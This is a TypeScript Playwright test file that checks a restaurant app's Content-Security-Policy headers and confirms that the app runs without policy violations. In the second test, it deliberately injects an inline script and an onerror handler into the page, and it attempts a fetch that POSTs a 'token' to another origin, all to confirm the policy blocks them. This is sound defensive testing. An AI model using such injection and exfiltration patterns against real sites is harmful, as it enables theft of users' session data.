// The app under the services' Content-Security-Policy: it signs in and shows its workspace without a
// single policy violation, compiles the code scanner's WebAssembly, and refuses what an attacker
// would inject (an inline script or event handler, a connection to another origin). A page of another site
// can neither read the development controls nor the API's answers.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import type { Page } from 'playwright-core';

import { baseUrl, expectTabs, phonePerScenario, shot, signIn } from './harness';

/** Collects the page's Content-Security-Policy violations from the moment the page loads. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  // An init script runs again in every new document, before that document's own scripts, so
  // watchViolations has to be called before signIn opens the app. Each navigation starts with an
  // empty list, and violations of an earlier document are gone with it.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { cspViolations: string[] }).cspViolations = seen;
    // An entry is the directive, a space and what was blocked, for example "script-src-elem
    // inline" for an inline script. The later checks rely on the directive coming first.
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  // The list lives in the page, so the caller gets a function that fetches its state at the time
  // of the call. Call it after the steps to be judged.
  return () => page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations);
}

describe('the app under the Content-Security-Policy', () => {
  const scenario = phonePerScenario({ failOnPageErrors: true });

  it('serves the app with the policy and runs it without a violation', async () => {
    const { page } = scenario.phone;
    const violations = await watchViolations(page);
    // This request is made by Playwright and not by the page, so the headers can be read before
    // the app is opened.
    const document = await page.request.get(`${baseUrl}/`);
    const headers = document.headers();
    // A missing header becomes an empty string and fails the match. The pattern wants the two
    // sources side by side in this order, so a policy that puts another source between them fails
    // too.
    assert.match(headers['content-security-policy'] ?? '', /script-src 'self' 'wasm-unsafe-eval'/);
    assert.match(headers['content-security-policy'] ?? '', /frame-ancestors 'none'/);
    assert.equal(headers['x-content-type-options'], 'nosniff');
    assert.equal(headers['referrer-policy'], 'no-referrer');

    await signIn(page, { slug: 'demo-bistro', email: 'admin@demo-bistro.test' });
    await expectTabs(page, ['Kitchen', 'Orders', 'Floor', 'Bookings', 'Alerts', 'More'], 'Orders');
    // Opening further tabs runs their screens under the policy before the list of violations is
    // read.
    await page.getByRole('tab', { name: 'Kitchen', exact: true }).click();
    await page.getByRole('tab', { name: 'More', exact: true }).click();
    await shot(page, 'csp-signed-in');

    // The fetch and the compilation run inside the page, because only there does its policy apply.
    // A refused compilation rejects and fails the evaluate call itself. A number is returned since
    // a compiled module cannot be handed back to Node as a value.
    const scannerExports = await page.evaluate(async () => {
      const wasm = await fetch('/zxing/zxing_reader.wasm', { cache: 'no-store' });
      const module = await WebAssembly.compile(await wasm.arrayBuffer());
      return WebAssembly.Module.exports(module).length;
    });
    assert.ok(scannerExports > 0, "the code scanner's WebAssembly compiles under the policy");
    assert.deepEqual(await violations(), [], 'the app runs without a policy violation');
  });

  it('refuses an injected inline script and handler, and connections to another origin', async () => {
    const { page } = scenario.phone;
    const violations = await watchViolations(page);
    await signIn(page, { slug: 'demo-bistro', email: 'kitchen@demo-bistro.test' });
    const outcome = await page.evaluate(async () => {
      const injected = document.createElement('script');
      // An inline script runs as soon as it is appended if the policy allows it, so the flag would
      // already be set on the next line.
      injected.textContent = 'window.injectedRan = true;';
      document.body.appendChild(injected);
      const image = document.createElement('img');
      image.setAttribute('onerror', 'window.handlerRan = true;');
      image.setAttribute('alt', '');
      // The handler can only be tried if the image fails to load, which is what raises the error
      // event.
      image.src = '/missing-image.png';
      document.body.appendChild(image);
      let leaked = true;
      try {
        // A connection that fails for another reason rejects as well, so this flag alone does not
        // show that the policy acted. The connect-src violation expected below does.
        await fetch('http://127.0.0.1:9/collect', { method: 'POST', body: 'token' });
      } catch {
        leaked = false;
      }
      // The image fails later than this code runs, and violations are reported as events, so both
      // get a moment before the flags are read.
      await new Promise((resolve) => setTimeout(resolve, 100));
      const ran = window as { injectedRan?: boolean; handlerRan?: boolean };
      return { injectedRan: ran.injectedRan === true, handlerRan: ran.handlerRan === true, leaked };
    });
    assert.deepEqual(outcome, { injectedRan: false, handlerRan: false, leaked: false });
    const seen = await violations();
    // The trailing space makes the whole directive name match, not just its beginning. Further
    // violations in the list do not matter here, only that each of these three is reported.
    for (const directive of ['script-src-elem', 'script-src-attr', 'connect-src'])
      assert.ok(
        seen.some((line) => line.startsWith(`${directive} `)),
        `a ${directive} violation is reported: ${seen.join('; ')}`,
      );
  });

  it("keeps another site's page from reading the mailbox or the API", async () => {
    const { page } = scenario.phone;
    await page.route('http://other-site.test/**', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: '<!doctype html><html lang="en"><title>Other site</title><main><h1>Other site</h1></main></html>',
      }),
    );
    await page.goto('http://other-site.test/');
    const reads = await page.evaluate(
      (services) =>
        Promise.all(
          [
            { path: '/__dev/mailbox' },
            { path: '/__dev/reset', init: { method: 'POST' } },
            {
              path: '/backoffice/merchant/login',
              init: {
                method: 'POST',
                headers: { 'Content-Type': 'application/json' },
                body: JSON.stringify({ slug: 'demo-bistro', email: 'admin@demo-bistro.test', password: 'x' }),
              },
            },
          ].map((request) =>
            fetch(`${services}${request.path}`, request.init).then(
              (response) => `read ${response.status}`,
              () => 'refused',
            ),
          ),
        ),
      baseUrl,
    );
    assert.deepEqual(reads, ['refused', 'refused', 'refused']);
    const mails = (await (await fetch(`${baseUrl}/__dev/mailbox`)).json()) as { data: unknown[] };
    assert.ok(Array.isArray(mails.data), 'the services still answer their own callers');
  });
});
